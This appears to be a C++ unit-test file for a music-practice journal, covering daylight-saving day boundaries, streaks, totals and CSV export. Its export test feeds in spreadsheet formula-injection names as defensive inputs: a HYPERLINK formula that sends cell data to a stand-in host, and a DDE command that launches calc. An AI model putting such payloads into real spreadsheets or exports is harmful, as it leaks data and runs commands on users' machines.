// The practice journal in the library file: what a run row keeps when its material goes, the local
// calendar days the charts count on (across daylight-saving changes and midnight), the streak, the
// totals, the tempo line, and the CSV export read back by a parser of the test's own.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cstdlib>
#include <ctime>
#include <optional>
#include <string>
#include <vector>

#include "core/csv.h"
#include "core/database/journal.h"
#include "store_fixture.h"

namespace lumetto::testing {
namespace {

// The zone the test reads local days in, set for the test's lifetime. A POSIX rule rather than a
// zone name, so nothing depends on the machine's time-zone files: Central Europe, summer time from the
// last Sunday of March 02:00 to the last Sunday of October 03:00.
class LocalZone {
 public:
  explicit LocalZone(const char* rule) {
    if (const char* old = std::getenv("TZ")) saved_ = old;
    setenv("TZ", rule, 1);
    tzset();
  }
  ~LocalZone() {
    if (saved_) {
      setenv("TZ", saved_->c_str(), 1);
    } else {
      unsetenv("TZ");
    }
    tzset();
  }

 private:
  std::optional<std::string> saved_;
};
constexpr const char* BERLIN = "CET-1CEST,M3.5.0,M10.5.0/3";

PracticeRun run_at(const std::string& utc, int seconds, std::optional<int> tempo = 60) {
  PracticeRun run;
  run.entry_type = "asset";
  run.entry_name = "Etude";
  run.started_at = utc;
  run.seconds = seconds;
  run.tempo = tempo;
  return run;
}

TEST_F(StoreTest, RunRowKeepsItsNameAndStaysWhenItsMaterialAndPlaylistAreDeleted) {
  const Asset asset = add_file("Etude Op. 10.pdf");
  const Collection collection = store().create_collection("Scales set", {asset.id});
  const Playlist playlist = store().create_playlist("Monday");
  PracticeRun by_asset = run_at("2026-05-04 08:00:00", 300, 72);
  by_asset.asset_id = asset.id;
  by_asset.playlist_id = playlist.id;
  by_asset.entry_name = asset.name;
  by_asset.completed = true;
  PracticeRun by_collection = run_at("2026-05-04 09:00:00", 120, std::nullopt);
  by_collection.collection_id = collection.id;
  by_collection.entry_type = "collection";
  by_collection.entry_name = collection.name;
  store().record_practice_run(by_asset);
  store().record_practice_run(by_collection);

  store().delete_asset(asset.id);
  store().delete_collection(collection.id);
  store().delete_playlist(playlist.id);

  EXPECT_EQ(
      query("SELECT asset_id, collection_id, playlist_id, entry_type, entry_name, started_at, seconds, "
            "tempo, completed FROM practice_runs ORDER BY id"),
      (std::vector<std::vector<std::string>>{
          {"NULL", "NULL", "NULL", "asset", "Etude Op. 10", "2026-05-04 08:00:00", "300", "72", "1"},
          {"NULL", "NULL", "NULL", "collection", "Scales set", "2026-05-04 09:00:00", "120", "NULL", "0"}}));
  // The kept name still groups the runs of the deleted material.
  const auto totals = store().journal_entry_totals({"2026-05-01", "2026-05-31"});
  ASSERT_EQ(totals.size(), 2u);
  EXPECT_EQ(totals[0].entry, (JournalEntryKey{std::nullopt, std::nullopt, "asset", "Etude Op. 10"}));
  EXPECT_EQ(totals[0].seconds, 300);
  EXPECT_EQ(totals[1].entry.name, "Scales set");
}

TEST_F(StoreTest, OlderLibraryWithoutJournalGainsItAndKeepsEverythingElse) {
  const Asset asset = add_file("Chorale.pdf");
  store().close_connections();
  sqlite::Connection(db_path().string()).exec("DROP TABLE practice_runs");
  Store reopened(db_path().string());
  EXPECT_EQ(reopened.list_assets().size(), 1u);
  PracticeRun run = run_at("2026-01-10 10:00:00", 60);
  run.asset_id = asset.id;
  reopened.record_practice_run(run);
  EXPECT_EQ(reopened.list_practice_runs().size(), 1u);
}

// Runs in UTC, the local days they belong to in Central Europe. A run counts wholly on the day it
// started, even when it goes on past midnight.
TEST_F(StoreTest, SecondsPerDayFollowTheLocalCalendarAcrossDaylightSavingAndMidnight) {
  LocalZone zone(BERLIN);
  struct Case {
    const char* utc;
    int seconds;
  };
  const std::vector<Case> runs = {
      {"2026-03-27 22:59:00", 7},     // 23:59 CET on the 27th: before the range
      {"2026-03-28 22:59:00", 60},    // 23:59 CET on the 28th
      {"2026-03-28 23:30:00", 600},   // 00:30 CET on the 29th, the day summer time begins
      {"2026-03-29 21:59:00", 120},   // 23:59 CEST on the 29th
      {"2026-03-29 22:30:00", 900},   // 00:30 CEST on the 30th
      {"2026-10-24 21:50:00", 1800},  // 23:50 CEST on the 24th, running 30 minutes past midnight
      {"2026-10-25 00:30:00", 300},   // 02:30 CEST on the 25th, the day summer time ends...
      {"2026-10-25 01:30:00", 400},   // ...and 02:30 CET, the hour that comes twice
      {"2026-10-25 22:59:00", 50},    // 23:59 CET on the 25th
      {"2026-10-25 23:00:00", 70},    // 00:00 CET on the 26th
  };
  for (const Case& r : runs) store().record_practice_run(run_at(r.utc, r.seconds));

  const std::vector<JournalDay> spring = store().journal_seconds_per_day({"2026-03-28", "2026-03-30"});
  const std::vector<std::pair<std::string, std::int64_t>> spring_expected = {
      {"2026-03-28", 60}, {"2026-03-29", 720}, {"2026-03-30", 900}};
  ASSERT_EQ(spring.size(), spring_expected.size());
  for (std::size_t i = 0; i < spring.size(); ++i) {
    EXPECT_EQ(std::make_pair(spring[i].day, spring[i].seconds), spring_expected[i]);
  }

  // The chart's series: every day of the range, the empty ones too.
  const auto autumn = journal_day_series({"2026-10-23", "2026-10-27"},
                                         store().journal_seconds_per_day({"2026-10-23", "2026-10-27"}));
  const std::vector<std::pair<std::string, std::int64_t>> autumn_expected = {
      {"2026-10-23", 0}, {"2026-10-24", 1800}, {"2026-10-25", 750}, {"2026-10-26", 70}, {"2026-10-27", 0}};
  ASSERT_EQ(autumn.size(), autumn_expected.size());
  for (std::size_t i = 0; i < autumn.size(); ++i) {
    EXPECT_EQ(std::make_pair(autumn[i].day, autumn[i].seconds), autumn_expected[i]);
  }

  // Calendar days, not 24-hour steps: the 30 days up to the end of October reach back to the 2nd.
  const JournalRange month = journal_last_days(30, "2026-10-31");
  EXPECT_EQ(month.first_day, "2026-10-02");
  EXPECT_EQ(journal_day_series(journal_last_days(365, "2026-12-31"), {}).size(), 365u);
}

TEST(JournalStreak, CountsPractisedDaysInARowUpToToday) {
  struct Case {
    const char* name;
    std::vector<std::string> days;
    int streak;
  };
  const std::vector<Case> cases = {
      {"nothing yet", {}, 0},
      {"today only", {"2026-03-30"}, 1},
      {"today not yet, yesterday and before", {"2026-03-28", "2026-03-29"}, 2},
      {"gap the day before yesterday", {"2026-03-27", "2026-03-29", "2026-03-30"}, 2},
      {"last practice two days ago", {"2026-03-27", "2026-03-28"}, 0},
      {"across the month and summer time",
       {"2026-03-29", "2026-03-31", "2026-04-01", "2026-03-30", "2026-03-30"},
       4},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(
        journal_current_streak(
            c.days, c.name == std::string("across the month and summer time") ? "2026-04-01" : "2026-03-30"),
        c.streak);
  }
}

TEST_F(StoreTest, StreakReadsLocalDaysFromTheFile) {
  LocalZone zone(BERLIN);
  // 00:30 local on each of the three days before the 30th (UTC is still the previous evening).
  for (const char* utc : {"2026-03-26 23:30:00", "2026-03-27 23:30:00", "2026-03-28 23:30:00"}) {
    store().record_practice_run(run_at(utc, 60));
  }
  EXPECT_EQ(store().journal_streak("2026-03-30"), 3);  // today not practised yet
  EXPECT_EQ(store().journal_streak("2026-03-31"), 0);
}

TEST_F(StoreTest, TotalsPerEntryAndTagAndTheTempoOfEachDaysLastRun) {
  LocalZone zone(BERLIN);
  const Asset etude = add_file("Etude.pdf");
  const Asset waltz = add_file("Waltz.pdf");
  const Collection scales = store().create_collection("Scales");
  store().add_asset_tag(etude.id, "technique");
  store().add_asset_tag(etude.id, "song");
  store().add_asset_tag(waltz.id, "song");
  store().add_collection_tag(scales.id, "technique");
  auto add = [&](const Asset* asset, const char* utc, int seconds, int tempo) {
    PracticeRun run = run_at(utc, seconds, tempo);
    if (asset != nullptr) {
      run.asset_id = asset->id;
      run.entry_name = asset->name;
    } else {
      run.collection_id = scales.id;
      run.entry_type = "collection";
      run.entry_name = scales.name;
    }
    store().record_practice_run(run);
  };
  add(&etude, "2026-02-01 08:00:00", 600, 60);
  add(&etude, "2026-02-01 18:00:00", 300, 66);  // the day's last run sets its tempo
  add(&etude, "2026-02-10 08:00:00", 600, 80);
  add(&etude, "2026-03-14 08:00:00", 600, 96);
  add(&waltz, "2026-02-02 08:00:00", 1200, 90);
  add(nullptr, "2026-02-03 08:00:00", 240, 100);
  add(&etude, "2026-04-01 08:00:00", 999, 120);  // outside the range

  const JournalRange range{"2026-02-01", "2026-03-31"};
  const auto entries = store().journal_entry_totals(range);
  ASSERT_EQ(entries.size(), 3u);
  EXPECT_EQ(entries[0].entry, (JournalEntryKey{etude.id, std::nullopt, "asset", "Etude"}));
  EXPECT_EQ(std::make_pair(entries[0].seconds, entries[0].runs), std::make_pair(std::int64_t{2100}, 4));
  EXPECT_EQ(entries[1].entry.name, "Waltz");
  EXPECT_EQ(entries[2].entry, (JournalEntryKey{std::nullopt, scales.id, "collection", "Scales"}));

  std::vector<std::tuple<std::string, std::int64_t, int>> tags;
  for (const auto& t : store().journal_tag_totals(range)) tags.emplace_back(t.tag, t.seconds, t.runs);
  EXPECT_EQ(tags, (std::vector<std::tuple<std::string, std::int64_t, int>>{{"song", 3300, 5},
                                                                           {"technique", 2340, 5}}));

  std::vector<std::pair<std::string, int>> tempo;
  for (const auto& p : store().journal_tempo_by_day(entries[0].entry, range))
    tempo.emplace_back(p.day, p.tempo);
  EXPECT_EQ(tempo, (std::vector<std::pair<std::string, int>>{
                       {"2026-02-01", 66}, {"2026-02-10", 80}, {"2026-03-14", 96}}));
  EXPECT_EQ(store().journal_tempo_by_day(entries[2].entry, range).size(), 1u);
}

// RFC 4180 as a spreadsheet reads it: quoted fields may hold commas, quotes (doubled) and line ends.
std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
  std::vector<std::vector<std::string>> records;
  std::vector<std::string> record;
  std::string field;
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      record.push_back(field);
      field.clear();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      record.push_back(field);
      records.push_back(record);
      record.clear();
      field.clear();
      ++i;
    } else {
      field += c;  // a bare CR or LF outside quotes would be a writer's fault; keep it visible
    }
  }
  EXPECT_TRUE(field.empty() && record.empty()) << "text does not end with CRLF";
  return records;
}

TEST_F(StoreTest, CsvExportRoundTripsHostileNames) {
  LocalZone zone(BERLIN);
  // Each name as stored and as a spreadsheet gets it back: a cell it would take for a formula carries
  // a leading ' and stays text.
  const std::vector<std::pair<std::string, std::string>> names = {
      {"Plain", "Plain"},
      {"Comma, in the name", "Comma, in the name"},
      {"\"Quoted\" and \"\"doubled\"\"", "\"Quoted\" and \"\"doubled\"\""},
      {"Two\nlines", "Two\nlines"},
      {"Carriage\rreturn and\r\nCRLF", "Carriage\rreturn and\r\nCRLF"},
      {"Ünïcödé ♪ 練習曲", "Ünïcödé ♪ 練習曲"},
      {" leading and trailing ", " leading and trailing "},
      {"", ""},
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"Etude\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Etude\")"},
      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\t=1+1", "'\t=1+1"},
      {"\r=1+1", "'\r=1+1"},
      {"Scales = 2 octaves - slow", "Scales = 2 octaves - slow"},
  };
  const Playlist playlist = store().create_playlist("Recital, \"spring\"");
  const Playlist formula = store().create_playlist("=1+2");
  for (std::size_t i = 0; i < names.size(); ++i) {
    PracticeRun run = run_at("2026-06-01 10:" + std::string(i < 10 ? "0" : "") + std::to_string(i) + ":00",
                             90 + int(i), 60 + int(i));
    run.entry_name = names[i].first;
    run.playlist_id = i + 1 == names.size() ? formula.id : playlist.id;
    run.completed = i % 2 == 0;
    store().record_practice_run(run);
  }
  const std::string csv = journal_csv(store().list_practice_runs());
  // A byte-order mark first, so a spreadsheet reads the names as UTF-8.
  ASSERT_EQ(csv.substr(0, 3), "\xEF\xBB\xBF");
  const auto records = parse_csv(csv.substr(3));
  ASSERT_EQ(records.size(), names.size() + 1);
  EXPECT_EQ(records[0], (std::vector<std::string>{"Started", "Entry", "Type", "Playlist", "Seconds",
                                                  "Minutes", "Tempo (BPM)", "Completed"}));
  for (std::size_t i = 0; i < names.size(); ++i) {
    SCOPED_TRACE(i);
    ASSERT_EQ(records[i + 1].size(), 8u);
    EXPECT_EQ(records[i + 1][1], names[i].second);
    EXPECT_EQ(records[i + 1][3], i + 1 == names.size() ? "'=1+2" : "Recital, \"spring\"");
  }
  // Local time in the export (12:00 summer time for 10:00 UTC), minutes with one decimal.
  EXPECT_EQ(records[1], (std::vector<std::string>{"2026-06-01 12:00:00", "Plain", "asset",
                                                  "Recital, \"spring\"", "90", "1.5", "60", "yes"}));
  // The exact bytes of the hardest fields.
  EXPECT_EQ(csv_record({"a\"b", "c,d", "e\r\nf", "g"}), "\"a\"\"b\",\"c,d\",\"e\r\nf\",g\r\n");
}

}  // namespace
}  // namespace lumetto::testing
